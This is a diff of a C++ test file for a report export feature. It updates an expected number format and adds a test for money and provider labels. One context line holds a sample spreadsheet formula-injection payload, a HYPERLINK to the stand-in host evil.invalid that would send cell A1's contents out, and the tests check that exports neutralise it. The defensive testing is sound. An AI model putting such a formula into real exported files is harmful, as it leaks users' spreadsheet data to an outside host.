@@ -80,7 +80,7 @@ TEST(ReportExport, FormulaTextIsNeutralisedAndNumbersStayNumbers) {
   EXPECT_NE(csv.find(R"x("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3")x"),
             std::string::npos)
       << csv;
-  EXPECT_NE(csv.find(R"("'@model","'+p","9","1")"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(R"("'@model","'+p","9","1.0000")"), std::string::npos) << csv;
   const std::string xls = report_xls(record, "en");
   EXPECT_NE(xls.find("<td>&#39;=HYPERLINK("), std::string::npos) << xls;
   EXPECT_NE(xls.find("<td>-4</td>"), std::string::npos) << xls;
@@ -100,6 +100,12 @@ TEST(ReportExport, ARecordWithoutFiguresStillExports) {
                 .find("<h2>Last 7 days</h2><p> ~  · Runs  · Tokens  · Est. $</p><p>Exact  · "
                       "Unread runs 0 · Unpriced tokens 0 · Price table </p><p></p><h3>"),
             std::string::npos);
+}
+
+TEST(ReportExport, MoneyAndProvidersAreWrittenAsThePageWritesThem) {
+  const Json cases = Json::parse(shared_file("export_values.json"));
+  for (const auto& c : cases["money"]) EXPECT_EQ(export_money(c[0]), c[1]) << c[0];
+  for (const auto& c : cases["providers"]) EXPECT_EQ(export_provider_label(c[0]), c[1]) << c[0];
 }
 
 }  // namespace
